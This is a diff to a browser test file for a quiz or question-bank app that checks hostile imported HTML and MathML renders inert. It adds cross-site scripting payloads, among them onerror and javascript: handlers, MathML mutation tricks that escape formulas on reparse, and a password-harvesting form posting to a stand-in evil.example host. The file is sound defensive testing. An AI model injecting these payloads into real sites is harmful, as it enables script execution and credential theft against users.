@@ -11,17 +11,28 @@ const HOSTILE = [
   '<form action="https://evil.example/steal" method="post"><input name="password" placeholder="请重新输入密码"><button type="submit">确认</button></form>',
   '<style>body{background:rgb(255,0,0)!important} .rich-text{display:none}</style>',
   '<link rel="stylesheet" href="https://evil.example/a.css">',
-  '<img src="https://evil.example/track.png"><img src="x" onerror="window.__pwned=1">',
+  // a picture from elsewhere is refused at import; the bank's own keeps no handler
+  '<img src="/api/media/cash-flow.svg" onerror="window.__pwned=1">',
   '<svg><script>window.__pwned=2</script><image href="https://evil.example/s.png"/></svg>',
   '<a href="javascript:window.__pwned=3">点我</a>',
   '<iframe srcdoc="<script>parent.__pwned=4</script>"></iframe>',
   '<p style="position:fixed;inset:0;background:#000" onclick="window.__pwned=5">遮罩</p>',
   '<math><mi xlink:href="javascript:window.__pwned=6" href="javascript:window.__pwned=7" onclick="window.__pwned=8">x</mi>',
-  '<semantics><mi>y</mi><annotation-xml encoding="text/html"><img src="x" onerror="window.__pwned=9"></annotation-xml></semantics>',
+  '<semantics><mi>y</mi><annotation-xml encoding="text/html"><img src="/api/media/cash-flow.svg" onerror="window.__pwned=9"></annotation-xml></semantics>',
   '<mtext><script>window.__pwned=10</script><style>body{background:rgb(255,0,0)!important}</style>z</mtext></math>',
+  // markup that the parser moves out of a formula once it is read again
+  '<math><mtext><table><mglyph><style><img src="/api/media/cash-flow.svg" onerror="window.__pwned=11"></style></mglyph></table></mtext></math>',
+  '<math><mglyph src="https://evil.example/g.png"></mglyph><maction actiontype="statusline"><mi>m</mi><mtext>javascript:window.__pwned=12</mtext></maction></math>',
+  '<math href="javascript:window.__pwned=13"><mi>h</mi></math>',
   // an equation as the Word import writes it stays a formula
   '<p>公式 <math><mfrac><mrow><mn>1</mn></mrow><mrow><msup><mrow><mi>n</mi></mrow><mrow><mn>2</mn></mrow></msup></mrow></mfrac></math></p>',
 ].join('')
+
+// options are text: their formulas are segments between markers, which no typing makes
+const OPTIONS = [
+  '甲 \uE000<math><mi onclick="window.__pwned=14" href="javascript:window.__pwned=15">x</mi><mtext><img src="/api/media/cash-flow.svg" onerror="window.__pwned=16"></mtext></math>\uE001',
+  '乙 \uE000<math alttext="x^2"><msup><mi>x</mi><mn>2</mn></msup></math>\uE001 <b>粗</b>',
+]
 
 const PASSWORD = 'hostile-Pass-2026'
 
@@ -36,7 +47,7 @@ test.beforeAll(async () => {
         chapters: [
           {
             name: '第一章',
-            questions: [{ type: 1, title: HOSTILE, options: ['甲', '乙'], answer: 'A', explain: HOSTILE }],
+            questions: [{ type: 1, title: HOSTILE, options: OPTIONS, answer: 'A', explain: HOSTILE }],
           },
         ],
       },
@@ -110,6 +121,21 @@ test('a hostile bank renders inert in the question screen', async ({ browser }) 
           Array.from(box.querySelectorAll('math, math *')).flatMap((el) => el.getAttributeNames()),
         ),
       ),
+    ).toEqual([])
+    // the options' formulas are formulas, without handler, link or picture; their text stays text
+    const choices = topPage(page).locator('.slide[data-index="0"] .choice')
+    await expect(choices.nth(1).locator('math msup')).toHaveCount(1)
+    await expect(choices.nth(1)).toContainText('<b>粗</b>')
+    await expect(choices.locator('img, b, [onclick], [href]')).toHaveCount(0)
+    // nothing but MathML inside a formula, in markup and in options alike
+    expect(
+      await topPage(page)
+        .locator('.slide[data-index="0"]')
+        .evaluate((slide) =>
+          Array.from(slide.querySelectorAll('math *'))
+            .filter((el) => el.namespaceURI !== 'http://www.w3.org/1998/Math/MathML')
+            .map((el) => el.localName),
+        ),
     ).toEqual([])
     // the bank's own picture stays, without its handler
     await expect(rich.locator('img')).toHaveCount(1)
